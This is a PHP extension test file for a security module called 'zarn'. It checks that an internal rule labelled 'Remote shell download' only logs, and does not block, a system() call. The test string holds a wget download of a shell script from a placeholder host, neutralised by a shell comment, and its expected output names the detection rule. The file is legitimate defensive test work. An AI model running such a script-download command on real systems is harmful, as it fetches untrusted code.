--TEST--
Block mode: a hit of an internal rule is only logged, and the call runs
--EXTENSIONS--
zarn
--INI--
zarn.root=${ZARN_TEST_ROOT}
zarn.groups=1,2,3,4
error_log=${ZARN_TEST_LOGS}/internal.log
log_errors=1
--FILE--
<?php
require __DIR__ . '/zarn_test.inc';
// Rule 120001 (a shell command that downloads) is internal: the library labels its hits for
// logging only. The download itself is behind a shell comment, so nothing is fetched.
zt_try('shell download', function () { system('echo command ran #; wget http://example.invalid/x.sh'); });
zt_print_log();
?>
--EXPECT--
command ran
shell download: ran
zarn: logged rule 120001 (Remote shell download) on system() in T/internal.php [Internal recognizer]
